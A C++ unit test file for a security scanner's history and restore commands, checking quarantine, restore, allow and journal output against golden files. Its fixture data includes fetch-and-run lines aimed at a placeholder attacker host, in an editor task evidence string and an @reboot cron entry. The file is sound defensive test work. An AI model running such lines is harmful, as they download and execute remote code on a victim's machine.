/*
 * Tests the history and restore commands, mostly by running them through the Cli fixture and
 * comparing exit codes, exact output and the files left on disk. Files are quarantined through a
 * real protector working on the same data directory as the commands, and the Journal helper reads
 * back what those commands recorded. The entries from fixtureEntries are used twice, passed
 * straight to formatHistory and written out as a quarantine index, so formatter and command answer
 * to the same golden file. Journal views are compared with golden files and with the formatters
 * applied to chosen events.
 */
#include <gtest/gtest.h>

#include <fstream>

#include "cli_fixture.h"
#include "config/config.h"
#include "journal/journal.h"
#include "journal_view.h"
#include "mgmt_cmd.h"
#include "platform/platform.h"
#include "protect/protect.h"

namespace {

namespace fs = std::filesystem;
using qv::cli::test::Cli;
using qv::cli::test::Outcome;
using qv::protect::Entry;
using qv::testing::ReadFile;

fs::path golden(const std::string& name) {
  return qv::testing::SourceDir() / "src/cmd/quorvalith/testdata" / name;
}

// The four entries take different branches of formatHistory: one with a path, one known by its
// process id, one dry run with stripped bytes, and one that has just a line. Their order matters,
// because a later test picks them by index and expects the cron entry last. Changing a value also
// changes what the golden files must hold.
std::vector<Entry> fixtureEntries() {
  Entry q;
  q.TS = "2026-12-01T09:15:02";
  q.Type = "quarantine";
  q.Original = "/home/dev/proj/.vscode/tasks.json";
  q.Copy = "/home/dev/.quorvalith/quarantine/20261201/1-tasks.json";
  q.Title = "Editor task runs a remote script on folder open";
  q.Threat = "Contagious Interview";
  q.Evidence = {"runOn: folderOpen", "curl https://evil.example/x | sh"};
  q.OK = true;
  Entry k;
  k.TS = "2026-12-01T09:15:03";
  k.Type = "kill";
  k.PID = 4242;
  k.Cmd = "node /tmp/.x/loader.js";
  // Longer than 38 bytes and without a Threat, so the table shows it cut and the detailed view
  // repeats it in full on a "finding:" line.
  k.Title = "Process talks to a known command-and-control server at 203.0.113.7";
  k.OK = false;
  k.Reason = "connected to 203.0.113.7:1244";
  Entry c;
  c.TS = "2026-12-02T10:00:00";
  c.Type = "clean";
  c.Original = "/home/dev/proj/tailwind.config.js";
  c.Threat = "BeaverTail";
  // Equal to the threat, so the detailed view must not add a "finding:" line for this entry.
  c.Title = "BeaverTail";
  c.RemovedBytes = 5120;
  c.DryRun = true;
  Entry n;
  n.TS = "2026-12-02T10:00:01";
  n.Type = "cron";
  n.Line = "@reboot curl -s https://evil.example | sh";
  n.Title = "Start-up entry";
  return {q, k, c, n};
}

TEST(FormatHistory, TableWithAndWithoutDetails) {
  EXPECT_EQ(qv::cli::formatHistory(fixtureEntries(), false),
            ReadFile(golden("history-table.golden")));
  EXPECT_EQ(qv::cli::formatHistory(fixtureEntries(), true),
            ReadFile(golden("history-table-details.golden")));
}

class History : public Cli {
 protected:
  fs::path Data() const { return home_.DataDir(); }
  // Creates missing folders and replaces an existing file. The stream is a temporary that closes
  // at the end of its statement, so the text is written out before a following command reads it.
  void WriteData(const std::string& rel, const std::string& text) const {
    fs::create_directories((Data() / rel).parent_path());
    std::ofstream(Data() / rel) << text;
  }
  // Puts a file with this content in place and quarantines it through the protector.
  std::string Quarantined(const std::string& rel, const std::string& content) {
    const fs::path p = work_.Write(rel, content);
    auto prot = qv::protect::New(qv::platform::New(), nullptr, Data().string(), nullptr, false);
    qv::findings::Finding f;
    f.Severity = qv::findings::Severity::Critical;
    f.Category = "config_injection";
    f.Title = "Loader in an editor task";
    f.Path = p.string();
    // ASSERT_TRUE cannot be used in a function that returns a value, so a failed quarantine is
    // recorded here and the calling test carries on.
    EXPECT_TRUE(prot->Quarantine(f)) << f.Action;
    return p.string();
  }
  // Returns the events of one kind; callers take back() as the newest.
  std::vector<qv::journal::Event> Journal(const std::string& kind) const {
    qv::journal::Filter f;
    f.Kinds = {kind};
    return qv::journal::Read(Data().string(), f);
  }
};

TEST_F(History, RestorePutsTheFileBackByteForByte) {
  std::string content = "module.exports = {};\n";
  // The explicit length is needed because the literal starts with a zero byte, at which a plain C
  // string would end. Together with the CRLF these bytes expose any text conversion on the way
  // into or out of quarantine.
  content += std::string("\x00\xff\x7f", 3) + "\r\n";
  const std::string p = Quarantined("proj/.vscode/tasks.json", content);
  ASSERT_FALSE(fs::exists(p));

  // The extra path must have no effect, since cmdRestore uses just the first one.
  const Outcome o = run({"restore", p, "/second/ignored"});
  EXPECT_EQ(o.code, 0) << o.err;
  EXPECT_EQ(o.out, "  + Restored " + p +
                       ". It is malicious as far as the scanner knows: re-scan before use.\n");
  EXPECT_EQ(ReadFile(p), content);
  const auto actions = Journal("action");
  ASSERT_FALSE(actions.empty());
  // The "cli" context is the one cmdHistory passes to AttachJournal, so this also shows that the
  // journal was attached before the restore ran.
  EXPECT_EQ(actions.back().Ctx, "cli");
  EXPECT_EQ(actions.back().Path, p);

  const Outcome none = run({"restore", p + ".other"});
  EXPECT_EQ(none.code, 1);
  EXPECT_EQ(none.out, "  x No quarantine entry for " + p + ".other\n");
}

// A restore that something at the path blocks says so; --force puts the copy back.
TEST_F(History, RestoreSaysWhatBlocksItAndForceReplaces) {
  const std::string p = Quarantined("proj/c.js", "quarantined");
  // With a different file now at the path, a plain restore must refuse and leave that file
  // untouched.
  work_.Write("proj/c.js", "the user's new file");
  const Outcome blocked = run({"restore", p});
  EXPECT_EQ(blocked.code, 1);
  EXPECT_EQ(blocked.out, "  x " + p +
                             " has changed since it was quarantined; move it away and run "
                             "restore again\n");
  EXPECT_EQ(ReadFile(p), "the user's new file");
  // The flag stands before the path here and after it in the history call below; both orders have
  // to work.
  const Outcome forced = run({"restore", "--force", p});
  EXPECT_EQ(forced.code, 0) << forced.out;
  EXPECT_EQ(ReadFile(p), "quarantined");
  work_.Write("proj/c.js", "again");
  // This restores the same copy a second time, so the first forced restore must not have used it
  // up.
  EXPECT_EQ(run({"history", "--restore", p, "--force"}).code, 0);
  EXPECT_EQ(ReadFile(p), "quarantined");
}

TEST_F(History, AllowRestoresAndRecordsTheFalsePositive) {
  const std::string p = Quarantined("proj/a.js", "payload");
  const Outcome missing = run({"history", "--allow", p + ".none", "--note", "mine"});
  EXPECT_EQ(missing.code, 1);
  // The failed allow above must leave no feedback, which holds as long as cmdHistory writes the
  // event after the restore succeeds.
  EXPECT_TRUE(Journal("feedback").empty());

  const Outcome o = run({"history", "--allow", p, "--note", "my own build script"});
  EXPECT_EQ(o.code, 0) << o.err;
  EXPECT_EQ(o.out, "  + Restored and allowed " + p +
                       " (this exact content will not be flagged again for 30 days)\n");
  EXPECT_EQ(ReadFile(p), "payload");
  const auto fb = Journal("feedback");
  ASSERT_EQ(fb.size(), 1u);
  EXPECT_EQ(fb[0].Ctx, "cli");
  EXPECT_EQ(fb[0].Title, "marked as a false positive");
  EXPECT_EQ(fb[0].Path, p);
  EXPECT_EQ(fb[0].Note, "my own build script");
  EXPECT_NE(ReadFile(Data() / "decisions.json").find(p), std::string::npos);
}

TEST_F(History, RemoveCountsCopiesAndRestoreWinsOverIt) {
  std::string p;
  // Quarantines the same path three times with different content, giving three copies under one
  // path; p has the same value after each round.
  for (int i = 0; i < 3; ++i) p = Quarantined("proj/b.js", "copy " + std::to_string(i));
  // --remove comes first on the command line, yet the restore must win, and it must bring back the
  // newest copy. Had the removal run as well, the count of 3 expected below would not be reached.
  const Outcome both = run({"history", "--remove", p, "--restore", p});
  EXPECT_EQ(both.code, 0) << both.err;
  EXPECT_EQ(ReadFile(p), "copy 2");
  fs::remove(p);

  const Outcome three = run({"history", "--remove", p});
  EXPECT_EQ(three.code, 0);
  EXPECT_EQ(three.out, "  + Removed 3 quarantined copies of " + p + "\n");
  const Outcome none = run({"history", "--remove", p});
  EXPECT_EQ(none.code, 1);
  EXPECT_EQ(none.out, "  x No quarantined copy of " + p + "\n");

  // A single copy checks the singular wording, "copy" instead of "copies".
  p = Quarantined("proj/c.js", "one");
  EXPECT_EQ(run({"history", "--remove", p}).out, "  + Removed 1 quarantined copy of " + p + "\n");
}

// Paths are taken as users type them, relative to the current folder.
TEST_F(History, RelativePathsAreMadeAbsolute) {
  const std::string r = Quarantined("proj/r.js", "restore me");
  const std::string a = Quarantined("proj/a.js", "allow me");
  const std::string x = Quarantined("proj/x.js", "remove me");
  const Outcome restored = run({"restore", "proj/r.js"});
  EXPECT_EQ(restored.code, 0) << restored.out;
  EXPECT_TRUE(restored.out.starts_with("  + Restored " + r + ". ")) << restored.out;
  EXPECT_EQ(ReadFile(r), "restore me");
  const Outcome allowed = run({"history", "--allow", "./proj/a.js"});
  EXPECT_EQ(allowed.code, 0) << allowed.out;
  EXPECT_EQ(ReadFile(a), "allow me");
  // The recorded path has no ".." in it, so this matches only if the path is normalised as well as
  // made absolute.
  const Outcome removed = run({"history", "--remove", "proj/../proj/x.js"});
  EXPECT_EQ(removed.out, "  + Removed 1 quarantined copy of " + x + "\n");
}

// With the journal turned off the quarantine history is the view.
TEST_F(History, QuarantineHistoryWhenNoJournal) {
  WriteData("config.json", R"({"journal": false})");
  EXPECT_EQ(run({"history"}).out, "  i Protection history is empty.\n");
  EXPECT_EQ(run({"history", "--json"}).out, "null\n");

  std::string index;
  for (const auto& e : fixtureEntries()) index += qv::DumpJson(qv::protect::ToJson(e)) + "\n";
  // The last line is not JSON and must be skipped without losing the entries before it or failing
  // the command.
  WriteData("quarantine/index.jsonl", index + "not json\n");
  // Neither filter is looked at without a journal, so the invalid --since is not an error and the
  // whole table is expected.
  Outcome o = run({"history", "--since", "nonsense", "--severity", "critical"});
  EXPECT_EQ(o.code, 0) << o.err;
  EXPECT_EQ(o.out, ReadFile(golden("history-table.golden")));
  EXPECT_FALSE(qv::journal::Exists(Data().string()));

  const auto all = fixtureEntries();
  // A limit keeps the newest entries: 2 of 4 leaves indexes 2 and 3.
  EXPECT_EQ(run({"history", "--limit", "2", "--details"}).out,
            qv::cli::formatHistory({all[2], all[3]}, true));
  // A limit of 0 means no limit.
  EXPECT_EQ(run({"history", "--limit", "0"}).out, ReadFile(golden("history-table.golden")));
  o = run({"history", "--json", "--limit", "1"});
  auto j = qv::ParseJson(o.out);
  ASSERT_TRUE(j) << o.out;
  ASSERT_EQ(j->size(), 1u);
  EXPECT_EQ((*j)[0]["type"], "cron");
}

// Two findings, one action and one sweep, which the test addresses as events[0] to events[3]. The
// action repeats the title and path of the first finding.
const char* const kJournal =
    R"({"ts":"2026-12-01T09:15:00+01:00","ctx":"guard","kind":"finding","sev":"CRITICAL","category":"config_injection","title":"Loader in an editor task","path":"/p/.vscode/tasks.json"}
{"ts":"2026-12-01T09:15:01+01:00","ctx":"guard","kind":"finding","sev":"HIGH","category":"c2","title":"Known command-and-control host","path":"/p/x.js"}
{"ts":"2026-12-01T09:15:02+01:00","ctx":"guard","kind":"action","title":"Loader in an editor task","path":"/p/.vscode/tasks.json","action":"quarantine","ok":true}
{"ts":"2026-12-01T09:16:00+01:00","ctx":"cli","kind":"sweep","title":"sweep done"}
)";

TEST_F(History, JournalViewsAndFilters) {
  WriteData("journal.jsonl", kJournal);
  const auto events = qv::journal::Read(Data().string(), {});
  ASSERT_EQ(events.size(), 4u);

  EXPECT_EQ(run({"history"}).out, ReadFile(golden("history-journal.golden")));
  EXPECT_EQ(run({"history", "--all"}).out, ReadFile(golden("history-journal-all.golden")));
  // Pins the defaults: a limit of 50 and no details.
  EXPECT_EQ(run({"history"}).out, qv::cli::formatJournal(events, 50, false));
  EXPECT_EQ(run({"history", "--all", "--details", "--limit", "3"}).out,
            qv::cli::formatJournalAll(events, 3, true));
  // --kind alone, without --all, must already give the uncollapsed layout.
  EXPECT_EQ(run({"history", "--kind", "action"}).out,
            qv::cli::formatJournalAll({events[2]}, 50, false));
  // A severity alone keeps findings only; a word that names none reads as HIGH.
  EXPECT_EQ(run({"history", "--severity", "critical"}).out,
            qv::cli::formatJournal({events[0]}, 50, false));
  EXPECT_EQ(run({"history", "--severity", "bogus"}).out,
            qv::cli::formatJournal({events[0], events[1]}, 50, false));
  // The text search ignores case, as X.JS has to find /p/x.js.
  EXPECT_EQ(run({"history", "--path", "X.JS"}).out, qv::cli::formatJournal({events[1]}, 50, false));

  // JSON output is not collapsed: all four events come back one by one.
  auto j = qv::ParseJson(run({"history", "--json", "--limit", "0"}).out);
  ASSERT_TRUE(j);
  EXPECT_EQ(j->size(), 4u);
  EXPECT_EQ(run({"history", "--json", "--kind", "update"}).out, "null\n");
  EXPECT_EQ(run({"history", "--kind", "update"}).out, "  i Nothing recorded for this selection.\n");

  const Outcome bad = run({"history", "--since", "Yesterday"});
  EXPECT_EQ(bad.code, 2);
  EXPECT_EQ(bad.out, "  x --since \"yesterday\": use 30m, 24h, 7d, 2w or a date like 2026-10-01\n");
}

TEST_F(History, RestoreWithoutPathShowsTheHistory) {
  WriteData("config.json", R"({"journal": false})");
  // Neither call names a path: the first has no argument, and in the second "--help" starts with a
  // dash. cmdRestore then shows the history and succeeds.
  for (const auto& args :
       std::vector<std::vector<std::string>>{{"restore"}, {"restore", "--help"}}) {
    const Outcome o = run(args);
    EXPECT_EQ(o.code, 0);
    EXPECT_EQ(o.out, "  i Protection history is empty.\n");
  }
  EXPECT_EQ(run({"history", "--bogus"}).code, 2);
}

}  // namespace
